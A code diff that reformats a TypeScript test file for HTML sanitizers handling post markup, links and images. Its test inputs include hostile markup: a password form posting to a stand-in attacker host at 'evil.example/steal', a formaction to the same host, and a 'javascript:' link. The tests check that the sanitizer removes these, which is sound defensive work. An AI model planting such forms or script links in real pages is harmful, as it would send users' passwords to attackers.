@@ -10,19 +10,32 @@ function parsed(markup: string): HTMLElement {
 
 describe('the cleaning of post markup', () => {
   it.each([
-    ['a form with its fields', '<form action="https://evil.example/steal"><input name="pass" type="password"><button>Send</button></form><p>News</p>'],
-    ['controls outside a form', '<p>News</p><input form="x" value="a"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example/">Go</button>'],
-    ['a field set and its output', '<fieldset><output>1</output><datalist><option value="x"></datalist></fieldset><p>News</p>'],
+    [
+      'a form with its fields',
+      '<form action="https://evil.example/steal"><input name="pass" type="password"><button>Send</button></form><p>News</p>',
+    ],
+    [
+      'controls outside a form',
+      '<p>News</p><input form="x" value="a"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example/">Go</button>',
+    ],
+    [
+      'a field set and its output',
+      '<fieldset><output>1</output><datalist><option value="x"></datalist></fieldset><p>News</p>',
+    ],
   ])('removes %s and keeps the text around them', (_what, markup) => {
     const out = parsed(cleanPostHtml(markup));
-    expect(out.querySelectorAll('form, input, button, select, option, textarea, datalist, output, fieldset')).toHaveLength(0);
+    expect(
+      out.querySelectorAll('form, input, button, select, option, textarea, datalist, output, fieldset'),
+    ).toHaveLength(0);
     expect(out.querySelector('p')?.textContent).toBe('News');
     expect(out.innerHTML).not.toContain('evil.example');
   });
 
   it('opens links in a new window, never in the app, and drops script addresses', () => {
     const out = parsed(
-      cleanPostHtml('<a href="https://elsewhere.example/">Read</a> <a href="javascript:alert(1)" target="_self">x</a> <a name="top">anchor</a>'),
+      cleanPostHtml(
+        '<a href="https://elsewhere.example/">Read</a> <a href="javascript:alert(1)" target="_self">x</a> <a name="top">anchor</a>',
+      ),
     );
     const [web, script, anchor] = Array.from(out.querySelectorAll('a'));
     expect([web!.getAttribute('href'), web!.getAttribute('target'), web!.getAttribute('rel')]).toEqual([
@@ -52,6 +65,8 @@ describe('cleanHtml', () => {
 
   it('keeps images with an address, and those with a set of sources', () => {
     expect(cleanHtml('<img src="https://site.test/a.png">')).toBe('<img src="https://site.test/a.png">');
-    expect(cleanHtml('<img srcset="https://site.test/a.png 2x">')).toBe('<img srcset="https://site.test/a.png 2x">');
+    expect(cleanHtml('<img srcset="https://site.test/a.png 2x">')).toBe(
+      '<img srcset="https://site.test/a.png 2x">',
+    );
   });
 });
